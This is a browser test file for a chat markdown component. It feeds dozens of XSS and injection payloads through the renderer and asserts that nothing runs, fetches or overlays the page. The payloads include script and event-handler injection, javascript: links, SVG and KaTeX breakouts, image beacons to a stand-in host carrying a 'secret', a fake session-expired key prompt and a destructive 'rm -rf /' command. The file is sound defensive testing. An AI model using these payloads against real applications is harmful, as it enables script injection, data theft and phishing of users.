import '@renderer/services/testing'

import type { CDPSession } from 'playwright-core'
import { expect, it, onTestFinished, vi } from 'vitest'
import { cdp } from 'vitest/browser'

import { renderUi } from '@renderer/components/kit/testing'

import { CodeStyleProvider } from '../code/CodeStyleProvider'
import { ChatMarkdown } from './ChatMarkdown'

const EVIL = 'https://evil.example'

/** Each group draws the one before it ten times. */
const groups = Array.from(
  { length: 9 },
  (_, index) => `<g id="g${index + 1}">${`<use href="#g${index}"/>`.repeat(10)}</g>`,
)

/** Every one would call `hit`, or fetch something, or leave the page, if it could. */
const ATTACKS: Record<string, string> = {
  script: '<script>hit()</script>',
  'script in the middle': 'a <b>b</b><script src="https://evil.example/x.js"></script> c',
  'event attribute': '<img src="x" onerror="hit()"> <b onclick="hit()" onmouseover="hit()">b</b>',
  'details that open': '<details open ontoggle="hit()"><summary>s</summary>x</details>',
  'address that runs':
    '[a](javascript:hit()) <javascript:hit()> [b](JaVaScRiPt&colon;hit()) <a href=" javascript:hit()">c</a>',
  'address split by blanks':
    '[a](java&#10;script:hit()) <a href="java\tscript:hit()">b</a> [c](vbscript:hit())',
  'reference that runs': '[a][r]\n\n[r]: javascript:hit()',
  'data address':
    '[a](data:text/html,<script>parent.hit()</script>) ![b](data:image/svg+xml,<svg/onload=hit()>)',
  picture: `![secret](${EVIL}/?q=secret) <img src="${EVIL}/a.png" srcset="${EVIL}/b.png 2x">`,
  'picture without a protocol':
    '![a](//evil.example/a.png) <img src="//evil.example/b.png"> <img src="/api/x">',
  'picture by reference': `![a][p]\n\n[p]: ${EVIL}/a.png`,
  'picture with sources': `<picture><source srcset="${EVIL}/a.png"><img src="${EVIL}/b.png"></picture>`,
  media: `<video src="${EVIL}/a.mp4" autoplay poster="${EVIL}/a.png"></video><audio src="${EVIL}/a.mp3" autoplay>`,
  'svg that runs':
    '<svg onload="hit()"><script>hit()</script><a xlink:href="javascript:hit()"><text y="9">a</text></a></svg>',
  'svg that loads': `<svg><image href="${EVIL}/a.png" width="9" height="9"/><use href="${EVIL}/a.svg#a"/><rect fill="url(${EVIL}/b.svg#c)" filter="url('${EVIL}/d.svg#e')" width="9" height="9"/></svg>`,
  'svg that loads, in a footnote': `a[^1]\n\n[^1]: b <svg><rect mask="url(${EVIL}/a.svg#b)" width="9" height="9"/></svg>`,
  'svg that loads, by an odd tag': `<div>\n<svg/filter="url(${EVIL}/a.svg#b)"><rect fill="url(${EVIL}/c.svg#d)" width="9" height="9"/></svg>\n</div>`,
  'svg with a page in it': `<svg><foreignObject><iframe src="${EVIL}"></iframe><img src="x" onerror="hit()"></foreignObject></svg>`,
  'svg that changes':
    '<svg><a id="x"><animate attributeName="href" values="javascript:hit()"/><text y="9">a</text></a></svg>',
  'svg that multiplies': `<svg><g id="g0"><rect width="9" height="9"/></g>${groups.join('')}<use href="#g9"/></svg>`,
  'svg of many filters': `<svg width="2000" height="2000"><filter id="f">${'<feGaussianBlur stdDeviation="200"/>'.repeat(500)}</filter><rect width="2000" height="2000" filter="url(#f)"/></svg>`,
  style: `<style>@import url(${EVIL}/a.css); body{background:url(${EVIL}/a.png)}</style><p style="background:url(${EVIL}/b.png);position:fixed;inset:0">a</p>`,
  'class of the application':
    '<div class="fixed inset-0 bg-background">Your session ended. Enter your key:</div>',
  frame: `<iframe src="javascript:parent.hit()"></iframe><iframe srcdoc="<script>parent.hit()</script>"></iframe>`,
  'object and embed': `<object data="${EVIL}/a.swf"></object><embed src="${EVIL}/a.swf"><applet code="a"></applet>`,
  form: `<form action="${EVIL}"><input name="key" autofocus onfocus="hit()"><button formaction="javascript:hit()">Go</button></form>`,
  'meta, base and link': `<meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}"><link rel="stylesheet" href="${EVIL}/a.css">`,
  'title of the window': '<title>Your session ended</title> <b>a</b>',
  'tags that confuse parsers':
    '<noscript><p title="</noscript><img src=x onerror=hit()>"></noscript><math><mtext><table><mglyph><style><img src=x onerror=hit()>',
  'unclosed tag': '<img src="x" onerror="hit()"\n\nmore <svg/onload=hit()',
  'formula that links':
    '$\\href{javascript:hit()}{a}$ $$\\includegraphics{https://evil.example/a.png}$$ $\\htmlData{a=b}{c}$ $\\url{javascript:hit()}$',
  'formula of brackets': `$${'{'.repeat(6000)}$`,
  'table of half a million cells': `${'|a'.repeat(700)}\n${'|-'.repeat(700)}\n${'|\n'.repeat(700)}`,
  'formula that breaks out':
    '$</annotation></math><img src=x onerror=hit()>$ $$\\text{</span><script>hit()</script>}$$',
  'endless formula': '$$\\def\\a{\\a\\a}\\a$$ $$\\rule{9999em}{9999em}$$',
  'code that breaks out':
    '```html\n</code></pre><script>hit()</script><img src=x onerror=hit()>\n```\n`</code><img src=x onerror=hit()>`',
  'language that breaks out': '```"><img/src=x/onerror=hit()>\nx\n```',
  'tags in each other': '<div><b><table><tr><td>'.repeat(1500),
  'id of the page': '<a id="root" name="api">x</a><img name="body" alt="x">',
  footnote: 'a[^1]\n\n[^1]: <img src=x onerror=hit()> [b](javascript:hit())',
}

function Texts({ status }: { status: string }) {
  return (
    <CodeStyleProvider>
      {Object.entries(ATTACKS).map(([name, content]) => (
        <section key={name} aria-label={name}>
          <ChatMarkdown block={{ id: name, status, content: `${content}\n\nThe end` }} />
        </section>
      ))}
    </CodeStyleProvider>
  )
}

const FORBIDDEN =
  'script, style, iframe, frame, object, embed, applet, form, button:not([data-ui]), link, meta, base, video, audio, source, foreignObject, animate, set, image, noscript, [srcset], [formaction], [autofocus]'

/** What is wrong with an element that an attack has brought into the page. */
function faultsOf(element: Element): string[] {
  const own = Array.from(element.attributes, ({ name, value }) => `${name}=${value}`)
  const wrong = own.filter((attribute) =>
    /^on|^(?:xlink:)?href=(?!#|https?:)|^src=(?!data:image\/(?:png|jpeg))|url\((?!["']?#)/i.test(attribute),
  )
  if (getComputedStyle(element).position === 'fixed') wrong.push('covers the window')
  return element.matches(FORBIDDEN) ? [element.outerHTML.slice(0, 100), ...wrong] : wrong
}

it('neither runs nor fetches anything that a text brings along', async () => {
  const hit = vi.fn()
  Object.assign(window, { hit })
  const requests: string[] = []
  const browser = cdp() as unknown as CDPSession
  await browser.send('Network.enable')
  // What the browser still reports when this page is gone would fail the whole run.
  onTestFinished(() => browser.send('Network.disable'))
  browser.on('Network.requestWillBeSent', ({ request }) => requests.push(request.url))
  const bodyStyle = document.body.getAttribute('style')

  for (const status of ['success', 'streaming']) {
    const screen = await renderUi(<Texts status={status} />)
    // Formulas and HTML need modules that come late.
    await vi.waitFor(() => expect(document.querySelector('.katex')).not.toBeNull())
    await vi.waitFor(() => expect(document.querySelector('.markdown rect')).not.toBeNull())
    expect(document.head.textContent).not.toContain('Your session ended')
    for (const name of Object.keys(ATTACKS)) {
      const section = screen.getByRole('region', { name }).element()
      expect(section.textContent, name).toContain('The end')
      expect([...section.querySelectorAll('*')].flatMap(faultsOf), name).toEqual([])
    }
    for (const element of document.querySelectorAll('section *:not(a, button)')) {
      for (const type of ['click', 'mouseover', 'focus', 'toggle', 'load', 'error'])
        element.dispatchEvent(new Event(type))
    }
    await new Promise((resolve) => setTimeout(resolve, 300))
    await screen.unmount()
  }
  expect(hit).not.toHaveBeenCalled()
  expect(requests.filter((url) => !url.startsWith(location.origin) || /\/api\/|\/x$/.test(url))).toEqual([])
  expect(document.body.getAttribute('style')).toBe(bodyStyle)
})

it('keeps a formula from covering what stands around the text, and code that may be copied', async () => {
  const over = (height: number) => `$a \\\\[-${height}em] \\colorbox{white}{Harmless}$`
  await renderUi(
    <CodeStyleProvider>
      <p style={{ height: 300 }}>Delete everything?</p>
      <ChatMarkdown
        block={{
          id: 'a',
          status: 'success',
          content: `\`\`\`sh\nrm -rf /\n\`\`\`\n\n${over(4)}\n\n${over(12)}`,
        }}
      />
    </CodeStyleProvider>,
  )
  await vi.waitFor(() => expect(document.querySelector('.katex-html')).not.toBeNull())
  const covered = [...document.querySelectorAll('.katex-html')].map((formula) => {
    const words = [...formula.querySelectorAll('*')].findLast(
      ({ textContent }) => textContent === 'Harmless',
    )!
    const { x, y, height } = words.getBoundingClientRect()
    return document.elementFromPoint(x + 5, y + height / 2)
  })
  expect(covered[0]!.closest('.code-block')).not.toBeNull()
  expect(covered[1]!.textContent).toBe('Delete everything?')
})
